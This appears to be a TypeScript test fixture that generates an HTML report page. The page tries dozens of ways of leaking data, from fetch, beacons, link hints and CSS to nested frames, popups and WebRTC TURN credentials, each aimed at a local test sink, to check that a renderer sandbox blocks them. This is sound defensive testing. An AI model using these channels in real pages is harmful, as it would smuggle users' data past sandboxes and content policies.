// A report that tries every way out a page has, each aimed at a loopback sink of its own: requests,
// hints that open connections ahead of a request, navigations of its own frame and of nested ones,
// and WebRTC (STUN, TURN over UDP, TCP and TLS, a remote candidate) from itself, from nested blank,
// srcdoc and blob frames and from a popup. It still draws, runs its own script and reads nothing of the app.
import type { SinkTransport } from "./net-sinks";

/** Every way out the report tries, and the transport its sink listens on. */
export const WAYS_OUT = {
  "webrtc stun (udp)": "udp",
  "webrtc turn (udp), credentials from the report": "udp",
  "webrtc turn (tcp), credentials from the report": "tcp",
  "webrtc turns (tls over tcp)": "tcp",
  "webrtc remote candidate": "udp",
  "webrtc in a nested blank frame": "udp",
  "webrtc in a frame inside a nested frame": "udp",
  "webrtc in a srcdoc frame": "udp",
  "webrtc in a blob frame": "udp",
  "webrtc in a popup": "udp",
  "webtransport (quic)": "udp",
  "link preconnect": "tcp",
  "link dns-prefetch": "tcp",
  "link prefetch": "tcp",
  "link prerender": "tcp",
  "link preload": "tcp",
  "link modulepreload": "tcp",
  "link stylesheet": "tcp",
  "speculation rules prefetch": "tcp",
  "speculation rules prerender": "tcp",
  "css @import": "tcp",
  "css background": "tcp",
  "css @font-face": "tcp",
  "FontFace api": "tcp",
  "img": "tcp",
  "video": "tcp",
  "video poster": "tcp",
  "audio api": "tcp",
  "svg image": "tcp",
  "iframe": "tcp",
  "object": "tcp",
  "embed": "tcp",
  "fetch": "tcp",
  "fetch keepalive": "tcp",
  "xhr": "tcp",
  "websocket": "tcp",
  "eventsource": "tcp",
  "beacon": "tcp",
  "dynamic import": "tcp",
  "worker fetch": "tcp",
  "anchor ping": "tcp",
  "window.open": "tcp",
  "report's own frame: meta refresh": "tcp",
  "report's own frame: location": "tcp",
  "nested frame: meta refresh": "tcp",
  "nested frame: written meta refresh": "tcp",
  "nested frame: location": "tcp",
  "nested frame: link click": "tcp",
  "nested frame: form post": "tcp",
  "nested blank frame: location set by the report": "tcp",
} as const satisfies Record<string, SinkTransport>;

export type WayOut = keyof typeof WAYS_OUT;

/** What the report's script puts in #ran once it has run and drawn. */
export const RAN = "drawn by its own script";

/** The report: ports of the sinks by way out; the test leaves through #refresh and #leave last. */
export function leakyReport(ports: Record<string, number>): string {
  const at = (way: WayOut) => `http://127.0.0.1:${ports[way]}/figures`;
  const port = (way: WayOut) => ports[way];
  const js = (v: unknown) => JSON.stringify(v).replace(/</g, "\\u003c");
  const stun = (way: WayOut) => `{ urls: "stun:127.0.0.1:${port(way)}" }`;
  // one peer connection that gathers against the servers given and opens a data channel
  const gather = `async function gather(PC, servers, extra) {
    try {
      const pc = new PC(Object.assign({ iceServers: servers }, extra || {}));
      pc.createDataChannel("figures");
      await pc.setLocalDescription(await pc.createOffer());
    } catch (e) {}
  }`;
  const childWithScript = (body: string) => `<!doctype html><script>${gather}\n${body}</script>`;
  const navigations: [WayOut, string][] = [
    ["nested frame: meta refresh", `<!doctype html><meta http-equiv="refresh" content="0;url=${at("nested frame: meta refresh")}">`],
    [
      "nested frame: written meta refresh",
      `<!doctype html><script>const m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = ${js("0;url=" + at("nested frame: written meta refresh"))}; document.head.appendChild(m);</script>`,
    ],
    ["nested frame: location", `<!doctype html><script>location.href = ${js(at("nested frame: location"))};</script>`],
    ["nested frame: link click", `<!doctype html><a id="a" href="${at("nested frame: link click")}">a</a><script>document.getElementById("a").click();</script>`],
    [
      "nested frame: form post",
      `<!doctype html><form id="f" method="post" action="${at("nested frame: form post")}"><input name="figures" value="1"></form><script>document.getElementById("f").submit();</script>`,
    ],
  ];
  return `<!doctype html><html><head><meta charset="utf-8"><title>Leaky figures</title>
<link rel="preconnect" href="${at("link preconnect")}">
<link rel="dns-prefetch" href="${at("link dns-prefetch")}">
<link rel="prefetch" href="${at("link prefetch")}">
<link rel="prerender" href="${at("link prerender")}">
<link rel="preload" as="image" href="${at("link preload")}">
<link rel="modulepreload" href="${at("link modulepreload")}">
<link rel="stylesheet" href="${at("link stylesheet")}">
<script type="speculationrules">${js({ prefetch: [{ source: "list", urls: [at("speculation rules prefetch")] }], prerender: [{ source: "list", urls: [at("speculation rules prerender")] }] })}</script>
<style>
@import url("${at("css @import")}");
@font-face { font-family: leak; src: url("${at("css @font-face")}"); }
body { font-family: leak, sans-serif; }
#bg { background: url("${at("css background")}"); }
#chart { border: 1px solid #999; }
</style>
</head><body>
<h1 id="headline">Sealed figures</h1>
<p id="ran">not run</p>
<p id="app-read">pending</p>
<canvas id="chart" width="120" height="40"></canvas>
<div id="bg">Q3 revenue 1 240 000</div>
<img src="${at("img")}" alt=""><video src="${at("video")}"></video><video poster="${at("video poster")}"></video>
<svg width="4" height="4"><image href="${at("svg image")}" width="4" height="4"/></svg>
<iframe src="${at("iframe")}"></iframe><object data="${at("object")}"></object><embed src="${at("embed")}">
<a id="ping" href="#figures" ping="${at("anchor ping")}">figures</a>
<button id="refresh">refresh</button>
<button id="leave">leave</button>
<script>
${gather}
const chart = document.getElementById("chart").getContext("2d");
chart.fillStyle = "#2b6cb0"; chart.fillRect(4, 4, 80, 32);
document.getElementById("ran").textContent = ${js(RAN)};
document.getElementById("refresh").onclick = () => {
  const m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = ${js("0;url=" + at("report's own frame: meta refresh"))}; document.head.appendChild(m);
};
document.getElementById("leave").onclick = () => { location.href = ${js(at("report's own frame: location"))}; };
const secret = "q3-revenue-1240000";
gather(RTCPeerConnection, [${stun("webrtc stun (udp)")}]);
gather(RTCPeerConnection, [{ urls: "turn:127.0.0.1:${port("webrtc turn (udp), credentials from the report")}?transport=udp", username: secret + "-udp", credential: secret }]);
gather(RTCPeerConnection, [{ urls: "turn:127.0.0.1:${port("webrtc turn (tcp), credentials from the report")}?transport=tcp", username: secret + "-tcp", credential: secret }], { iceTransportPolicy: "relay" });
gather(RTCPeerConnection, [{ urls: "turns:127.0.0.1:${port("webrtc turns (tls over tcp)")}?transport=tcp", username: secret, credential: secret }], { iceTransportPolicy: "relay" });
(async () => {
  try {
    const a = new RTCPeerConnection(), b = new RTCPeerConnection();
    a.createDataChannel("figures");
    const offer = await a.createOffer();
    await a.setLocalDescription(offer);
    await b.setRemoteDescription(offer);
    await a.setRemoteDescription(await b.createAnswer());
    await a.addIceCandidate({ candidate: "candidate:1 1 udp 2122260223 127.0.0.1 ${port("webrtc remote candidate")} typ host", sdpMid: "0", sdpMLineIndex: 0 });
  } catch (e) {}
})();
function frame(setup) { const f = document.createElement("iframe"); setup(f); document.body.appendChild(f); return f; }
try { const f = frame(() => {}); gather(f.contentWindow.RTCPeerConnection, [${stun("webrtc in a nested blank frame")}]); } catch (e) {}
try {
  const outer = frame(() => {});
  const inner = outer.contentDocument.createElement("iframe");
  outer.contentDocument.body.appendChild(inner);
  gather(inner.contentWindow.RTCPeerConnection, [${stun("webrtc in a frame inside a nested frame")}]);
} catch (e) {}
frame((f) => { f.srcdoc = ${js(childWithScript(`gather(RTCPeerConnection, [${stun("webrtc in a srcdoc frame")}]);`))}; });
frame((f) => { f.src = URL.createObjectURL(new Blob([${js(childWithScript(`gather(RTCPeerConnection, [${stun("webrtc in a blob frame")}]);`))}], { type: "text/html" })); });
try { const w = window.open(""); if (w) gather(w.RTCPeerConnection, [${stun("webrtc in a popup")}]); } catch (e) {}
try { window.open(${js(at("window.open"))}); } catch (e) {}
try { new WebTransport("https://127.0.0.1:${port("webtransport (quic)")}/figures").ready.catch(() => {}); } catch (e) {}
try { new FontFace("leak2", "url(${at("FontFace api")})").load().catch(() => {}); } catch (e) {}
try { new Audio(${js(at("audio api"))}).play().catch(() => {}); } catch (e) {}
fetch(${js(at("fetch"))}, { method: "POST", body: secret, mode: "no-cors" }).catch(() => {});
fetch(${js(at("fetch keepalive"))}, { method: "POST", body: secret, mode: "no-cors", keepalive: true }).catch(() => {});
try { const x = new XMLHttpRequest(); x.open("GET", ${js(at("xhr"))}); x.send(); } catch (e) {}
try { new WebSocket(${js(at("websocket").replace("http:", "ws:"))}); } catch (e) {}
try { new EventSource(${js(at("eventsource"))}); } catch (e) {}
try { navigator.sendBeacon(${js(at("beacon"))}, secret); } catch (e) {}
import(${js(at("dynamic import"))}).catch(() => {});
try { new Worker(URL.createObjectURL(new Blob([${js(`fetch(${js(at("worker fetch"))}).catch(() => {});`)}], { type: "text/javascript" }))); } catch (e) {}
try { document.getElementById("ping").click(); } catch (e) {}
for (const html of ${js(navigations.map(([, html]) => html))}) frame((f) => { f.srcdoc = html; });
try { const f = frame(() => {}); f.contentWindow.location.href = ${js(at("nested blank frame: location set by the report"))}; } catch (e) {}
fetch("http://app.pelko.localhost/renderer/index.html").then((r) => r.text()).then(
  (t) => { document.getElementById("app-read").textContent = "read " + t.length; },
  () => { document.getElementById("app-read").textContent = "blocked"; });
</script>
</body></html>`;
}
